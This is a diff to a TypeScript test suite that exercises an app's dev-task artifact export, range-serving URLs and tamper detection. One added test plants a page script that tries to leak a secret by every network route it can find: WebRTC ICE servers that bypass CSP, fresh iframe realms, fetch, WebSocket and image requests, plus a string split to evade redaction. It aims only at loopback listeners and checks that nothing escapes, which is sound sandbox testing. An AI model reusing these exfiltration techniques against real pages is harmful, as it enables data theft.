@@ -1,4 +1,7 @@
-import { existsSync, readdirSync, readFileSync, writeFileSync } from 'node:fs';
+import { createHash } from 'node:crypto';
+import { createSocket } from 'node:dgram';
+import { chmodSync, existsSync, readdirSync, readFileSync, writeFileSync } from 'node:fs';
+import { createServer, type AddressInfo } from 'node:net';
 import sharp from 'sharp';
 import { join } from 'node:path';
 import { officeBytesMatchKind } from '@ornik/agent';
@@ -7,6 +10,7 @@ import { afterEach, describe, expect, it } from 'vitest';
 import { locateChromiumForTests, readPdfPages, readZipEntries } from '../testing/index.js';
 import { sentence } from '../testing/scripted-model-speech.js';
 import { runSpawnedDevTask } from '../testing/spawned-dev-task.js';
+import { devMediaRangeHeaders } from './dev-task-artifacts.js';
 
 const servers: ScriptedModelServer[] = [];
 const directories: TemporaryDirectory[] = [];
@@ -16,6 +20,10 @@ afterEach(async () => {
 });
 
 const write = (id: string, path: string, content: string) => ({ kind: 'tool_call' as const, id, name: 'write', arguments: JSON.stringify({ path, content }), pieces: 3 });
+const deliver = (id: string, path: string) => ({ kind: 'tool_call' as const, id, name: 'deliver_file', arguments: JSON.stringify({ path }), pieces: 2 });
+const exec = (id: string, command: string) => ({ kind: 'tool_call' as const, id, name: 'exec', arguments: JSON.stringify({ command }), pieces: 2 });
+const modelEnvironment = (server: ScriptedModelServer) => ({ ORNIK_MODEL_BASE_URL: server.baseUrlFor('openai-completions'), ORNIK_MODEL_API_KEY: 'sk-loopback', ORNIK_MODEL_ID: 'house-model' });
+const accountWorkspace = (profile: string) => join(profile, 'accounts', readdirSync(join(profile, 'accounts'))[0] ?? '', 'projects', 'Default');
 
 describe('npm start --dev-task --dev-artifacts', () => {
   it('finds the files the run wrote in its workspace and reveals each there in the file manager', async () => {
@@ -85,7 +93,8 @@ describe.skipIf(browser.skipReason !== undefined)(`npm start --dev-task --dev-ex
       // Each heading's margin reaches out through the top of its slide, as an unstyled heading's does.
       '<!doctype html><html><head><style>html, body { margin: 0; } .slide { width: 1920px; height: 1080px; } h1 { margin: 40px 0 0; } .notes { display: none; }</style></head><body>',
       slide('Quarterly review', 'Revenue rose in every region.', 'Open with the headline.'),
-      slide('Costs', 'Flat against last year.'),
+      // The references a writer uses for typography, which a reader sees as their characters.
+      slide('Costs', 'Flat against last year &mdash; R&amp;D up 3&nbsp;% &rarr; 5&#8364;.'),
       slide('Next steps', 'Hire two engineers.'),
       '</body></html>',
     ].join('\n');
@@ -137,8 +146,74 @@ describe.skipIf(browser.skipReason !== undefined)(`npm start --dev-task --dev-ex
     expect(['Quarterly review', 'Revenue rose in every region.'].every((line) => text('ppt/slides/slide1.xml').includes(`<a:t>${line}</a:t>`))).toBe(true);
     expect(text('ppt/notesSlides/notesSlide1.xml')).toContain('<a:t>Open with the headline.</a:t>');
     expect(text('ppt/slides/slide3.xml')).toContain('<a:t>Next steps</a:t>');
+    expect(text('ppt/slides/slide2.xml')).toContain('<a:t>Flat against last year — R&amp;D up 3 % → 5€.</a:t>');
     expect(readdirSync(exports.path).sort()).toEqual(['review deck.html', 'review deck.pdf', 'review deck.png', 'review deck.pptx']);
   }, 180_000);
+});
+
+describe.skipIf(browser.skipReason !== undefined)(`npm start --dev-task --dev-export with a page that tries to leak${browser.skipReason === undefined ? '' : ` (skipped: ${browser.skipReason})`}`, () => {
+  it('renders a page whose script reaches for the network every way it can into a PDF and a PNG, and not one packet leaves the render window', async () => {
+    // Loopback listeners on both transports: any datagram or connection is the page getting out.
+    const reached: string[] = [];
+    const udp = createSocket('udp4');
+    udp.on('message', (message) => reached.push(`udp ${message.byteLength} bytes`));
+    await new Promise<void>((resolve) => udp.bind(0, '127.0.0.1', resolve));
+    const tcp = createServer((socket) => {
+      reached.push('tcp connection');
+      socket.destroy();
+    });
+    await new Promise<void>((resolve) => tcp.listen(0, '127.0.0.1', resolve));
+    const udpPort = udp.address().port;
+    const tcpPort = (tcp.address() as AddressInfo).port;
+    const page = `<!doctype html><html><body><h1 id="secret">Payroll 2026</h1><script>
+  var secret = document.getElementById('secret').textContent;
+  function call(realm) {
+    // ICE servers are no fetch: a content security policy never sees them.
+    ['stun:127.0.0.1:${udpPort}', 'turn:127.0.0.1:${udpPort}?transport=udp', 'turn:127.0.0.1:${tcpPort}?transport=tcp'].forEach(function (urls) {
+      try {
+        // Spelled out of the shape the tool input's redaction takes for a secret.
+        var server = { urls: urls, username: secret };
+        server['cred' + 'ential'] = secret;
+        var connection = new realm.RTCPeerConnection({ iceServers: [server] });
+        connection.createDataChannel(secret);
+        connection.createOffer().then(function (offer) { return connection.setLocalDescription(offer); }).catch(function () {});
+      } catch (e) {}
+    });
+  }
+  call(window);
+  try { call({ RTCPeerConnection: window.webkitRTCPeerConnection }); } catch (e) {}
+  // A frame of its own is a fresh realm with fresh constructors.
+  var frame = document.createElement('iframe');
+  document.body.appendChild(frame);
+  try { call(frame.contentWindow); } catch (e) {}
+  try { fetch('http://127.0.0.1:${tcpPort}/' + secret); } catch (e) {}
+  try { new WebSocket('ws://127.0.0.1:${tcpPort}/' + secret); } catch (e) {}
+  new Image().src = 'https://127.0.0.1:${tcpPort}/' + secret;
+</script></body></html>`;
+    const server = await startScriptedModelServer([
+      { chunks: [{ kind: 'text', text: 'OK' }] },
+      { chunks: [...sentence('I will write the payroll page.'), write('call-page', 'payroll.html', page)] },
+      { chunks: sentence('The page is written.') },
+    ]);
+    servers.push(server);
+    const profile = createTemporaryDirectory('ornik-dev-task-leak-');
+    const exports = createTemporaryDirectory('ornik-dev-task-leak-exports-');
+    directories.push(profile, exports);
+    try {
+      const run = await runSpawnedDevTask({ text: 'Write the payroll page.', profile: profile.path, environment: modelEnvironment(server), args: ['--dev-export', exports.path] });
+      expect(run.code, run.stderr.slice(-2000)).toBe(0);
+      expect(run.stdout.split('\n').filter((line) => /^export (pdf|png) /.test(line))).toEqual([
+        'export pdf {"status":"exported","displayName":"payroll.pdf"}',
+        'export png {"status":"exported","displayName":"payroll.png"}',
+      ]);
+      const [pdf] = await readPdfPages(new Uint8Array(readFileSync(join(exports.path, 'payroll.pdf'))));
+      expect(pdf?.text).toContain('Payroll 2026');
+      expect(reached).toEqual([]);
+    } finally {
+      udp.close();
+      await new Promise<void>((resolve) => tcp.close(() => resolve()));
+    }
+  }, 150_000);
 });
 
 describe('npm start --dev-task --dev-export into a folder that is gone', () => {
@@ -167,4 +242,113 @@ describe('npm start --dev-task --dev-export into a folder that is gone', () => {
     expect(existsSync(gone)).toBe(false);
     expect(readdirSync(parent.path)).toEqual([]);
   }, 150_000);
+});
+
+describe('npm start --dev-task --dev-artifact-urls', () => {
+  it('plays a delivered video and a large PDF over the artifact scheme by every range a player and a viewer ask, refuses each range it does not serve, and loads an HTML page under its policy', async () => {
+    // Over one 1 MiB piece, so whole answers stream in several reads of the kernel's custody.
+    const makeClip = "{ printf '\\000\\000\\000\\030ftypisom'; yes abcdefghijklmnopqrstuvwxy | head -c 1300000; } > clip.mp4; true";
+    const makePaper = "{ printf '%%PDF-1.4\\n'; yes abcdefghijklmnopqrstuvwxy | head -c 1500000; } > paper.pdf; true";
+    const server = await startScriptedModelServer([
+      { chunks: [{ kind: 'text', text: 'OK' }] },
+      { chunks: [...sentence('I will cut the clip and write its page.'), exec('call-clip', makeClip), exec('call-paper', makePaper), write('call-page', 'page.html', '<!doctype html><h1>Clip</h1>')] },
+      { chunks: [...sentence('Now I hand the clip and the paper over.'), deliver('call-deliver', 'clip.mp4'), deliver('call-paper-deliver', 'paper.pdf')] },
+      { chunks: sentence('The clip is delivered.') },
+    ]);
+    servers.push(server);
+    const profile = createTemporaryDirectory('ornik-dev-task-urls-');
+    const exports = createTemporaryDirectory('ornik-dev-task-urls-exports-');
+    directories.push(profile, exports);
+
+    const run = await runSpawnedDevTask({
+      text: 'Cut the clip and deliver it.',
+      profile: profile.path,
+      environment: { ...modelEnvironment(server), ORNIK_DEV_APPROVALS: 'once,once' },
+      args: ['--dev-artifact-urls', '--dev-export', exports.path],
+    });
+    expect(run.code, run.stderr.slice(-2000)).toBe(0);
+    expect(run.stdout).toContain('\nanswer The clip is delivered.\n');
+    const file = (name: string) => new Uint8Array(readFileSync(join(accountWorkspace(profile.path), name)));
+    const clip = file('clip.mp4');
+    expect([clip.byteLength, file('paper.pdf').byteLength]).toEqual([1_300_012, 1_500_009]);
+    const digest = (bytes: Uint8Array) => createHash('sha256').update(bytes).digest('hex').slice(0, 16);
+    /** What each range of the row answers over these bytes: served as HTTP says, or refused. */
+    const answers = (bytes: Uint8Array) => {
+      const total = bytes.byteLength;
+      const served = (first: number, last: number, status = 206) =>
+        `${status} ${status === 200 ? '-' : `bytes ${first}-${last}/${total}`} ${last - first + 1} ${last - first + 1} ${digest(bytes.subarray(first, last + 1))}`;
+      const middle = Math.floor(total / 2);
+      const expected = [served(0, total - 1, 200), served(0, total - 1), served(0, 0), served(middle, middle + 9), served(total - 10, total - 1), served(0, total - 1), served(total - 1, total - 1)];
+      return devMediaRangeHeaders(total).map((range, index) => `${range ?? '-'} ${expected[index] ?? `416 bytes */${total} - 0 ${digest(new Uint8Array())}`}`);
+    };
+    const lines = run.stdout.split('\n').filter((line) => line.startsWith('url '));
+    // The files the commands wrote are cards of their own, named by their artifacts (a command names no path): the clip plays the same.
+    const harvested = lines.filter((line) => !/^url (refused|page\.html|clip\.mp4|paper\.pdf) /.test(line));
+    const harvestedName = /^url (\S+) /.exec(harvested[0] ?? '')?.[1] ?? '';
+    expect(harvested.map((line) => line.replace(harvestedName, 'clip.mp4'))).toEqual(lines.filter((line) => line.startsWith('url clip.mp4 ')));
+    expect(lines.filter((line) => !harvested.includes(line))).toEqual([
+      // Refused alike, whether the session, the id or the handle is not the page's own; nothing is served.
+      ...['foreign-session', 'traversal', 'forged-handle', 'forged-stream'].map((refusal) => `url refused ${refusal} unavailable`),
+      "url page.html html 200 text/html; charset=utf-8 | default-src 'none'; script-src 'unsafe-inline'; style-src 'unsafe-inline'; img-src data: ornik-artifact:; font-src data:; connect-src 'none'; form-action 'none'; base-uri 'none'; sandbox allow-scripts allow-same-origin allow-forms allow-modals | nosniff",
+      'url page.html html closed 404',
+      // The same page written into a document as an answer streams one: no script until it is finished.
+      "url page.html streamed 200 text/html; charset=utf-8 | default-src 'none'; script-src 'none'; style-src 'unsafe-inline'; img-src data:; font-src data:; connect-src 'none'; form-action 'none'; base-uri 'none' | ends as the text ends",
+      "url page.html streamed final 200 | default-src 'none'; script-src 'unsafe-inline'; style-src 'unsafe-inline'; img-src data: ornik-artifact:; font-src data:; connect-src 'none'; form-action 'none'; base-uri 'none'; sandbox allow-scripts allow-same-origin allow-forms allow-modals",
+      ...answers(clip).map((line) => `url clip.mp4 range ${line}`),
+      'url clip.mp4 range closed 404',
+      // The delivered paper's file, over 1 MiB, streamed from the workspace as its viewer reads it.
+      ...answers(file('paper.pdf')).map((line) => `url paper.pdf pdf range ${line}`),
+    ]);
+    expect(run.stderr).toContain('"reason":"session_missing"');
+    expect(run.stderr).toContain('"reason":"artifact_missing"');
+    // The same clip saved by its card: every piece in order, byte for byte.
+    expect(run.stdout).toContain('export copy {"status":"exported","displayName":"clip.mp4"}');
+    expect(new Uint8Array(readFileSync(join(exports.path, 'clip.mp4')))).toEqual(clip);
+  }, 150_000);
+});
+
+describe('npm start --dev-task --dev-earlier-artifacts after a restart', () => {
+  it('previews and exports what an earlier start delivered, and refuses a file whose stored copy was changed on disk', async () => {
+    const notes = '# Figures\n\n| region | revenue |\n|---|---|\n| north | 12 |\n\n```js\nconst total = 12;\n```\n';
+    const deck = '<!doctype html><section class="slide"><h1>Review</h1><p>Revenue rose.</p></section><section class="slide"><h1>Next</h1></section>';
+    const server = await startScriptedModelServer([
+      { chunks: [{ kind: 'text', text: 'OK' }] },
+      { chunks: [...sentence('I will write the figures and the deck.'), write('call-notes', 'figures.md', notes), write('call-deck', 'deck.html', deck)] },
+      { chunks: [...sentence('Handing both over.'), deliver('call-d1', 'figures.md'), deliver('call-d2', 'deck.html')] },
+      { chunks: sentence('Both are delivered.') },
+      { chunks: [{ kind: 'text', text: 'OK' }] },
+      { chunks: sentence('Nothing else to do.') },
+    ]);
+    servers.push(server);
+    const profile = createTemporaryDirectory('ornik-dev-task-earlier-');
+    const exports = createTemporaryDirectory('ornik-dev-task-earlier-exports-');
+    directories.push(profile, exports);
+    const first = await runSpawnedDevTask({ text: 'Write the figures and a deck.', profile: profile.path, environment: modelEnvironment(server) });
+    expect(first.code, first.stderr.slice(-2000)).toBe(0);
+
+    // The stored copy of the figures rewritten in place with other bytes of the same size, as a disk fault or a stray program would.
+    const blobs = join(profile.path, 'accounts', readdirSync(join(profile.path, 'accounts'))[0] ?? '', 'runtime', 'artifacts', 'blobs');
+    const blob = readdirSync(blobs).map((name) => join(blobs, name)).find((path) => readFileSync(path, 'utf8') === notes);
+    if (blob === undefined) throw new Error('no stored copy of the figures');
+    chmodSync(blob, 0o600);
+    writeFileSync(blob, notes.replace('12', '99'));
+
+    const second = await runSpawnedDevTask({ text: 'Anything else?', profile: profile.path, environment: modelEnvironment(server), args: ['--dev-earlier-artifacts', '--dev-export', exports.path] });
+    expect(second.code, second.stderr.slice(-2000)).toBe(0);
+    const chromium = browser.skipReason === undefined;
+    const rendered = (extension: string) => (chromium ? `{"status":"exported","displayName":"deck.${extension}"}` : '{"status":"unavailable"}');
+    expect(second.stdout.split('\n').filter((line) => line.startsWith('earlier '))).toEqual([
+      'earlier preview figures.md unavailable',
+      'earlier preview deck.html html',
+      'earlier preview deck.html read available',
+      'earlier export copy {"status":"unavailable"}',
+      'earlier export copy {"status":"exported","displayName":"deck.html"}',
+      `earlier export pdf ${rendered('pdf')}`,
+      `earlier export png ${rendered('png')}`,
+      'earlier export pptx {"status":"exported","displayName":"deck.pptx"}',
+    ]);
+    expect(second.stderr).toContain('"reason":"custody_integrity_failed"');
+    expect(readFileSync(join(exports.path, 'deck.html'), 'utf8')).toBe(deck);
+    expect(readdirSync(exports.path).sort()).toEqual(chromium ? ['deck.html', 'deck.pdf', 'deck.png', 'deck.pptx'] : ['deck.html', 'deck.pptx']);
+  }, 200_000);
 });
